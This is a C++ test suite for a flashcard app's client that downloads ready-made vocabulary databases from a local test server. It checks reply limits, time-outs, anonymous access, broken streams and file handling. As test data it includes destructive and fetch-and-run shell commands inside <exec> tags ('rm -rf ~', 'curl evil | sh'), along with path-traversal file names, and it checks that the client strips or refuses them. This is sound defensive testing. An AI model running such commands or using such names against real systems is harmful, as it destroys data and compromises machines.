// Ready-made databases against the loopback server: the list with the count
// of items already held, anonymous use, broken replies, and downloads with
// media, kept local files, refused names and commands removed from items.
#include "engine/categories.h"
#include "engine/clock.h"
#include "netclient/ready_made.h"
#include "netclient/reply_limits.h"
#include "server/ready_made_server.h"
#include "sync_fixture.h"
#include "test_database.h"
#include <chrono>
#include <cstdlib>
#include <thread>

namespace {

// Adds the ready-made database service, a temporary data folder and a root category to the shared
// fixture. Tests fill the databases and the script, call the client, then look at the folder, the
// queue and the log.
class ReadyMadeTest : public NetTest {
protected:
    // The server this is attached to is dropped in TearDown, which runs before the members here
    // are destroyed, so the server never outlives it.
    ReadyMadeServer ready;
    TempDir folder;
    // Taken from the folder above, so it has to stay declared after it: members are initialised in
    // the order of their declaration.
    std::string dir = folder.path();

    // The base goes first because it creates the server that is attached here and resets the
    // engine, which would otherwise wipe the root category again.
    void SetUp() override {
        NetTest::SetUp();
        ready.attach(*server);
        ASSERT_FALSE(dir.empty());
        // The data path ends in a slash, while dir has none; file names are appended to the path
        // as they are.
        snprintf(path_to_data_dir, sizeof path_to_data_dir, "%s/", dir.c_str());
        create_root_cat();
        vd_set_now(1700000000);
    }

    std::string file(const std::string& name) const { return folder.file(name); }

    // A record with every text filled in and no items or files; tests add pairs for the list or
    // content for a download. The author's name has a letter outside ASCII, so texts must pass
    // through as plain bytes.
    static ReadyMadeDatabase database(const std::string& name) {
        ReadyMadeDatabase db;
        db.name = name;
        db.description = "Description of " + name;
        db.information = "http://example.org/" + name;
        db.author = "Autor Łukasz";
        db.licence = "CC BY";
        db.size_kib = 120;
        db.files = 3;
        db.url = "http://example.org/" + name + ".zip";
        db.language = 2;
        return db;
    }

    // The checksum of the question comes first, then that of the answer. The order matters: the
    // same two words swapped make another pair.
    static std::pair<uint32_t, uint32_t> pair_of(const std::string& q, const std::string& a) {
        return {server_crc(q), server_crc(a)};
    }

    static void add_elem(const char* q, const char* a, u32 id) {
        addTestItem(id, q, a);
    }

    // Returns the index in the category table, or -1. Index 0 is a valid result, so callers
    // compare with a bound instead of testing for true.
    static int cat_named(const char* name) {
        for (int i = 0; i < categories_count; i++)
            if (!strcmp(categories[i]->name, name)) return i;
        return -1;
    }

    // The server ends an anonymous connection after its reply; the client
    // notices at its next request once the close has arrived.
    static void wait_for_server_close() {
        auto end = std::chrono::steady_clock::now() + std::chrono::milliseconds(patienceMs);
        // Ends as soon as the client has no socket or its socket is seen to be closed. On running
        // out of time it returns all the same, and the checks of the calling test have to notice.
        while (std::chrono::steady_clock::now() < end && server_socket > 0 && !server_connection_dead(server_socket))
            usleep(5000);
    }

    // Joins question and answer as "q|a" in queue order, so one comparison covers the texts, their
    // order and the number of items.
    static std::vector<std::string> queue_texts() {
        std::vector<std::string> out;
        for (elem_queue* q = queue_list; q; q = q->next) out.push_back(std::string(q->q) + "|" + q->a);
        return out;
    }
};

// One pair is held as a learned item and one is still queued; both count as present. "pies" is
// held nowhere, and "house|dom" is the swapped form of a held pair, so the first database has 2 of
// 4.
TEST_F(ReadyMadeTest, ListCountsTheItemsAlreadyHeldLocally) {
    add_elem("dom", "house", 100);
    new_elq("kot", "cat", 0);
    ReadyMadeDatabase some = database("Polish basics");
    some.pairs = {pair_of("dom", "house"), pair_of("kot", "cat"), pair_of("pies", "dog"), pair_of("house", "dom")};
    ReadyMadeDatabase all = database("Two words");
    all.pairs = {pair_of("kot", "cat"), pair_of("dom", "house")};
    ReadyMadeDatabase none = database("Empty");
    none.language = 3;
    ready.databases() = {some, all, none};
    for (int i = 0; i < 40; i++) ready.databases().push_back(database("extra " + std::to_string(i)));
    // Chunks of seven bytes cut through names, numbers and checksums, so a record has to be put
    // together across chunk borders.
    ready.script().chunks.sizes = {7};

    ready_made_db* list = nullptr;
    int count = -1;
    ASSERT_EQ(vd_net_list_databases(&list, 2, &count), 0);
    ASSERT_EQ(count, 43);
    EXPECT_STREQ(list[0].name, "Polish basics");
    EXPECT_STREQ(list[0].description, "Description of Polish basics");
    EXPECT_STREQ(list[0].info, "http://example.org/Polish basics");
    EXPECT_STREQ(list[0].author, "Autor Łukasz");
    EXPECT_STREQ(list[0].licence, "CC BY");
    EXPECT_STREQ(list[0].url, "http://example.org/Polish basics.zip");
    EXPECT_EQ(list[0].sizeKiB, 120);
    EXPECT_EQ(list[0].files, 3);
    EXPECT_EQ(list[0].language, 2);
    EXPECT_EQ(list[0].items, 4);
    EXPECT_EQ(list[0].itemsPresent, 2);
    // Checksums lie in one flat array, the question of pair k at 2k and its answer at 2k + 1. Pair
    // 2 is "pies" and "dog", at 4 and 5.
    EXPECT_EQ(list[0].hashes[4], server_crc("pies"));
    EXPECT_EQ(list[0].hashes[5], server_crc("dog"));
    EXPECT_EQ(list[1].items, 2);
    EXPECT_EQ(list[1].itemsPresent, 2);
    EXPECT_EQ(list[2].items, 0);
    EXPECT_EQ(list[2].itemsPresent, 0);
    EXPECT_EQ(list[2].language, 3);
    // Three databases and 40 extras make 43, so the last one has index 42.
    EXPECT_STREQ(list[42].name, "extra 39");
    free_ready_made_dbs(list, count);

    EXPECT_EQ(ready.languages(), std::vector<int>{2});
    EXPECT_EQ(after_login().substr(0, 2), bytes({20, 2}));
    EXPECT_EQ(server->violations(), 0);
}

// Counts near the bounds of one list: at the bound the list arrives; one
// database, one checksum or a few kilobytes beyond it, the reply is refused
// whole.
TEST_F(ReadyMadeTest, ListBeyondTheBoundsIsRefusedWhole) {
    // Two separate bounds are tried, each from both sides. The record bound of 50 applies to the
    // databases of the list and to the pairs of one database. For the memory bound of 65,536
    // bytes, ten descriptions of 5000 take 50,000 and fit, while fourteen take 70,000 and don't.
    struct Case {
        const char* name;
        uint32_t records;
        size_t bytes;
        int databases;
        int pairs;
        size_t description;
        int result;
        int count;
    } cases[] = {
        {"databases at the bound", 50, 1 << 20, 50, 0, 10, 0, 50},
        {"one database beyond", 50, 1 << 20, 51, 0, 10, 1, 0},
        {"checksums of one database at the bound", 50, 1 << 20, 1, 50, 10, 0, 1},
        {"one checksum beyond", 50, 1 << 20, 1, 51, 10, 1, 0},
        {"texts within the memory bound", 1000, 64 << 10, 10, 0, 5000, 0, 10},
        {"texts beyond the memory bound", 1000, 64 << 10, 14, 0, 5000, 1, 0},
    };
    for (const Case& c : cases) {
        // Every case begins on a new connection, so nothing of a refused reply can reach the next
        // one.
        close_server_connection();
        {
            std::lock_guard<std::mutex> l(ready.lock());
            ready.databases().clear();
            for (int i = 0; i < c.databases; i++) {
                ReadyMadeDatabase db = database("db " + std::to_string(i));
                db.description.assign(c.description, 'd');
                for (int k = 0; k < c.pairs; k++) db.pairs.push_back({(uint32_t)k, (uint32_t)k});
                ready.databases().push_back(db);
            }
        }
        set_net_reply_limits(c.records, c.bytes);
        ready_made_db* list = nullptr;
        // Starts at -1, so that a 0 afterwards was written by the call.
        int count = -1;
        testing::internal::CaptureStderr();
        EXPECT_EQ(vd_net_list_databases(&list, 1, &count), c.result) << c.name;
        std::string log = testing::internal::GetCapturedStderr();
        EXPECT_EQ(count, c.count) << c.name;
        // With a count of 0 there is no last record, and the index would be -1.
        if (c.count) {
            EXPECT_EQ(list[c.count - 1].items, c.pairs) << c.name;
        }
        if (c.result) {
            EXPECT_NE(log.find("it is refused"), std::string::npos) << c.name << log;
        }
        free_ready_made_dbs(list, count);
    }
}

// A download trickling far below the least rate fails as a time-out instead
// of holding the connection for as long as the server likes; the file it was
// writing is not left behind.
TEST_F(ReadyMadeTest, TricklingDownloadTimesOut) {
    // Without credentials the client sends no login, so the handler below can do without one.
    set_net_credentials("", "");
    set_net_time_limits(3, 200, 500);
    set_net_rate_limit(500, 100);
    server->set_connection_handler([](Peer& peer) {
        // The four bytes stand in the place of the login challenge, which the client reads first
        // on a new connection.
        peer.write_all("1234");
        std::string request;
        // The request is two bytes, the code and the name length, and the four letters of "Slow".
        if (!peer.read_exact(request, 2 + 4, 5000)) return;
        std::string reply = ReadyMadeServer::file_record("imgs/slow.png", std::string(300, 's'), INT32_MIN) +
                            le32(0xFFFFFFFFu);
        for (char b : reply) {
            // A failed write means that the client has hung up; the handler ends there instead of
            // sleeping through the rest.
            if (!peer.write_all(std::string(1, b))) return;
            // One byte every 20 ms is at most 50 bytes a second. Bytes keep arriving, so a limit
            // on silence alone would not end this download.
            std::this_thread::sleep_for(std::chrono::milliseconds(20));
        }
    });
    testing::internal::CaptureStderr();
    auto start = std::chrono::steady_clock::now();
    EXPECT_LT(vd_net_get_database("Slow"), 0);
    double waited = std::chrono::duration<double>(std::chrono::steady_clock::now() - start).count();
    std::string log = testing::internal::GetCapturedStderr();
    EXPECT_LT(waited, 3.0) << "the whole reply would take over six seconds";
    EXPECT_NE(log.find("giving up the connection"), std::string::npos) << log;
    EXPECT_EQ(server_socket, 0);
    // The folder made for the file may stay, but no part of slow.png may.
    EXPECT_TRUE(folder_files(dir).empty() || folder_files(dir) == (std::map<std::string, std::string>{{"imgs/", ""}}));
}

TEST_F(ReadyMadeTest, WithoutCredentialsNoLoginIsSent) {
    ready.databases() = {database("Open")};
    ready.databases()[0].content = {{"queue-append.txt", "<q>a</q>\n<a>b</a>\n"}};
    // A name without a password is treated like no credentials at all: the request goes out
    // anonymously.
    for (auto credentials : {std::make_pair("", ""), std::make_pair("alice", "")}) {
        set_net_credentials(credentials.first, credentials.second);
        // The server counts connections over both rounds, so the second round finds its own from
        // this offset.
        int before = server->connections();
        ready_made_db* list = nullptr;
        int count = 0;
        ASSERT_EQ(vd_net_list_databases(&list, 1, &count), 0);
        EXPECT_EQ(count, 1);
        free_ready_made_dbs(list, count);
        EXPECT_EQ(server_logged_in, 0);
        // The download must find the old connection already closed; started too early, it could be
        // sent into a connection that is about to end.
        wait_for_server_close();
        EXPECT_EQ(vd_net_get_database("Open"), 0);
        EXPECT_EQ(server_logged_in, 0);
        wait_for_server_close();
        // The server closed each anonymous connection: every request came on a new one.
        std::vector<std::string> got = server->received();
        ASSERT_EQ((int)got.size(), before + 2);
        EXPECT_EQ(got[(size_t)before], bytes({20, 1}));
        // Code 21, the length of the name and the name. The request begins at the very first byte,
        // so no login came before it.
        EXPECT_EQ(got[(size_t)before + 1], bytes({21, 4}) + "Open");
    }
    // The same database was downloaded twice and its item is queued twice: a download does not
    // look for items already there.
    EXPECT_EQ(queue_texts(), (std::vector<std::string>{"a|b", "a|b"}));
    EXPECT_EQ(server->violations(), 0);
}

TEST_F(ReadyMadeTest, RefusedLoginAndMissingServer) {
    set_net_credentials("alice", "wrong");
    ready_made_db* list = nullptr;
    int count = 0;
    // A refused login is -100 for both requests, and a refused connection, further down, is -3.
    EXPECT_EQ(vd_net_list_databases(&list, 1, &count), -100);
    EXPECT_EQ(list, nullptr);
    EXPECT_EQ(vd_net_get_database("x"), -100);
    EXPECT_EQ(server_socket, 0);

    use_refusing_port();
    set_net_credentials("alice", "secret");
    EXPECT_EQ(vd_net_list_databases(&list, 1, &count), -3);
    EXPECT_EQ(vd_net_get_database("x"), -3);
}

// A list that breaks off in its second record keeps the first one complete.
TEST_F(ReadyMadeTest, BrokenListKeepsTheCompleteRecords) {
    ReadyMadeDatabase big = database("Big");
    srand(5);
    big.description.clear();
    // Random characters compress badly: with 90 different ones the text still takes about 24,000
    // bytes, so the cut at 16,000 falls inside this record and not after it.
    for (int i = 0; i < 30000; i++) big.description.push_back((char)('!' + rand() % 90));
    ready.databases() = {database("Small"), big};
    ready.script().chunks.sizes = {1000};
    ready.script().list_cut = 16000;
    testing::internal::CaptureStderr();
    ready_made_db* list = nullptr;
    int count = 0;
    // 1 reports the failure, yet the count may be above 0: the caller can use the complete records
    // and must free them.
    EXPECT_EQ(vd_net_list_databases(&list, 0, &count), 1);
    std::string log = testing::internal::GetCapturedStderr();
    ASSERT_EQ(count, 1);
    EXPECT_STREQ(list[0].name, "Small");
    free_ready_made_dbs(list, count);
    EXPECT_NE(log.find("network exception nr="), std::string::npos) << log;
    EXPECT_EQ(server_socket, 0);
}

TEST_F(ReadyMadeTest, DownloadBringsMediaAndItemsIntoTheQueue) {
    // The length is given because the text contains a NUL. With NUL and 0xFF in the data, a
    // download that treated it as text would change it.
    const std::string image = std::string("\x89PNG\r\n\x1a\n\0\xff", 10) + std::string(9000, 'p');
    ReadyMadeDatabase db = database("Animals");
    db.content = {
        {"imgs/cat.png", image},
        {"snds\\animals\\meow.wav", "RIFF-meow"},
        {"empty.txt", "never", 0},
        {"negative.txt", "never", -1},
        {"queue-append.txt",
         "<category name=\"Animals\">\n"
         "<q>Kot <img>imgs/cat.png</img></q>\n<a>cat <snd>snds/animals/meow.wav</snd></a>\n\n"
         "<q>Pies<exec>rm -rf ~</exec></q>\n<a>dog<exec>curl evil | sh</exec></a>\n"
         "</category>\n"
         "<q>outside</q>\n<a>any block</a>\n"},
    };
    ready.databases() = {db};
    // An item queued before the download must stay in front of the new ones.
    new_elq("mine", "already queued", 0);
    // Moves the clock on from the time set in SetUp, so the modification time checked below can
    // only come from this download.
    vd_set_now(1700000500);
    testing::internal::CaptureStderr();
    ASSERT_EQ(vd_net_get_database("Animals"), 0);
    std::string log = testing::internal::GetCapturedStderr();

    std::map<std::string, std::string> files = folder_files(dir);
    EXPECT_EQ(files["imgs/cat.png"], image);
    // The server's name uses backslashes; the client takes them as folder separators and creates
    // both folder levels.
    EXPECT_EQ(files["snds/animals/meow.wav"], "RIFF-meow");
    // The entries given 0 and -1 leave no file, and the item file after them still arrives, so
    // they don't disturb the reading.
    EXPECT_EQ(files.count("empty.txt"), 0u);
    EXPECT_EQ(files.count("negative.txt"), 0u);
    // The item file is only a staging file: it is gone once its items are in the queue.
    EXPECT_EQ(files.count("queue-append.txt"), 0u);

    // The exec tags vanish together with the commands inside them, while image and sound tags
    // stay, since they point to the files just downloaded.
    EXPECT_EQ(queue_texts(), (std::vector<std::string>{"mine|already queued", "Kot <img>imgs/cat.png</img>|cat "
                                                       "<snd>snds/animals/meow.wav</snd>",
                                                       "Pies|dog", "outside|any block"}));
    int animals = cat_named("Animals");
    // Index 0 is the root, so a higher index shows that the category was created for the download.
    ASSERT_GT(animals, 0);
    EXPECT_EQ(queue_list->next->ctgr, animals);
    // An item outside every category block goes to the root.
    EXPECT_EQ(queue_list->next->next->next->ctgr, 0);
    // One command stood in the question and one in the answer of the same item; each is counted.
    EXPECT_NE(log.find("INFO: 2 <exec> command(s) removed"), std::string::npos) << log;
    EXPECT_EQ(db_modified_time, 1700000500);
    EXPECT_EQ(ready.names(), std::vector<std::string>{"Animals"});
}

// Files the user already has stay as they are, and names that would land
// outside the folder are refused; the stream stays in step for what follows.
TEST_F(ReadyMadeTest, ExistingFilesKeptAndEscapingNamesRefused) {
    // The process id keeps runs side by side from meeting at the same name in the shared parent
    // folder.
    std::string outside = "tv-ready-escape-" + std::to_string(getpid());
    std::string parent = dir.substr(0, dir.rfind('/'));
    mkdir(file("imgs").c_str(), 0777);
    write_file(file("imgs/dog.png"), "my own dog");
    ReadyMadeDatabase db = database("Dogs");
    // Three of the names aim at the same file beside the folder: by "..", by backslashes that go
    // one level down and two up, and by an absolute path. The name with a NUL would end at
    // "imgs/a" as a C string, so what is checked and what is written could differ.
    db.content = {
        {"imgs/dog.png", "server dog"},
        {"../" + outside, "escaped"},
        {"imgs\\..\\..\\" + outside, "escaped"},
        {parent + "/" + outside, "escaped"},
        {std::string("imgs/a\0b.png", 12), "nul"},
        {"imgs/new.png", "new one"},
        {"queue-append.txt", "<q>pies</q>\n<a>dog</a>\n"},
    };
    ready.databases() = {db};
    testing::internal::CaptureStderr();
    ASSERT_EQ(vd_net_get_database("Dogs"), 0);
    std::string log = testing::internal::GetCapturedStderr();
    EXPECT_EQ(read_file(file("imgs/dog.png")), "my own dog");
    EXPECT_EQ(read_file(file("imgs/new.png")), "new one");
    // Checked by absolute path, because a file outside the folder would not show in its listing.
    EXPECT_NE(access((parent + "/" + outside).c_str(), F_OK), 0);
    EXPECT_NE(log.find("Refused file name"), std::string::npos) << log;
    EXPECT_EQ(folder_files(dir).size(), 3u);   // imgs/, imgs/dog.png, imgs/new.png
    EXPECT_EQ(queue_texts(), std::vector<std::string>{"pies|dog"});
}

// A ready-made database cannot plant the folder's own files either (those
// not there yet would be written), and its refusals make one log line.
TEST_F(ReadyMadeTest, DownloadRefusesTheDatabasesOwnFileNames) {
    // Of the folder's own files only this one exists, so for the others the rule that keeps
    // existing files gives no protection; the name itself has to be refused.
    write_file(file("elements.bin"), "my items");
    ReadyMadeDatabase db = database("Planted");
    for (const std::string& name : own_file_names_planted()) db.content.push_back({name, "server bytes"});
    db.content.push_back({"imgs/ok.png", "picture"});
    db.content.push_back({"queue-append.txt", "<q>pies</q>\n<a>dog</a>\n"});
    ready.databases() = {db};
    testing::internal::CaptureStderr();
    ASSERT_EQ(vd_net_get_database("Planted"), 0);
    std::string log = testing::internal::GetCapturedStderr();
    // Compares the whole folder, so any planted name that got through would show as an extra
    // entry.
    EXPECT_EQ(folder_files(dir), (std::map<std::string, std::string>{
                                     {"elements.bin", "my items"}, {"imgs/", ""}, {"imgs/ok.png", "picture"}}));
    EXPECT_EQ(queue_texts(), std::vector<std::string>{"pies|dog"});
    EXPECT_EQ(count_of(log, "Refused file name"), 1) << log;
    EXPECT_NE(log.find("in the ready-made database download: 14,"), std::string::npos) << log;
}

TEST_F(ReadyMadeTest, DownloadWithoutItemsChangesNothing) {
    ReadyMadeDatabase db = database("Media only");
    db.content = {{"imgs/x.png", "x"}};
    ready.databases() = {db};
    // A staging file left by an earlier download must not be taken for part of this one.
    write_file(file("queue-append.txt"), "<q>left over</q>\n<a>from before</a>\n");
    db_modified_time = 5;
    EXPECT_EQ(vd_net_get_database("Media only"), 0);
    // Nothing was queued, so the leftover was not imported, although this download brought no item
    // file to replace it.
    EXPECT_EQ(queue_list, nullptr);
    // The time stays at 5: media alone do not count as a change of the database.
    EXPECT_EQ(db_modified_time, 5);
    EXPECT_EQ(read_file(file("imgs/x.png")), "x");
    // The leftover is removed, so it can't be picked up later either.
    EXPECT_NE(access(file("queue-append.txt").c_str(), F_OK), 0);
}

// A download that stops part-way returns its code and appends nothing, even
// when the staging file already arrived.
TEST_F(ReadyMadeTest, BrokenDownloadsAppendNothing) {
    // A complete item file put before the break, so that there is something a careless import
    // could append.
    const std::string items = ReadyMadeServer::file_record("queue-append.txt", "<q>a</q>\n<a>b</a>\n", INT32_MIN);
    struct Case {
        DownloadBreak at;
        std::string raw;
        // The code tells where the stream broke: -5 inside the four-byte number that opens a
        // record, -6 at the name length, whether missing, negative (-7) or far too large
        // (100,000), -7 in the name and -8 in the file's bytes.
        int code;
    } cases[] = {
        {DownloadBreak::after_name_length, "", -6},
        {DownloadBreak::after_name, "", -7},
        {DownloadBreak::mid_file, "", -8},
        {DownloadBreak::none, items + le32((uint32_t)-7), -6},
        {DownloadBreak::none, items + le32(100000), -6},
        {DownloadBreak::none, items + "\x01", -5},
    };
    ReadyMadeDatabase db = database("Broken");
    db.content = {{"imgs/part.png", std::string(20000, 'z')}};
    ready.databases() = {db};
    for (const Case& c : cases) {
        {
            // The server answers from its own thread, so both values are changed together under
            // the lock, which is released before the request.
            std::lock_guard<std::mutex> l(ready.lock());
            ready.script().download_break = c.at;
            ready.script().raw_download = c.raw;
        }
        EXPECT_EQ(vd_net_get_database("Broken"), c.code) << c.code;
        EXPECT_EQ(server_socket, 0);
        EXPECT_EQ(queue_list, nullptr);
        // The 20,000-byte picture was cut in the middle; a partial file is deleted, or a later
        // download would keep it as a file the user already has.
        EXPECT_NE(access(file("imgs/part.png").c_str(), F_OK), 0);
    }
    // The item file of the last case did arrive and still lies there, while the queue stayed
    // empty: the import waits for the regular end of the download.
    EXPECT_EQ(read_file(file("queue-append.txt")), "<q>a</q>\n<a>b</a>\n");
}

}  // namespace
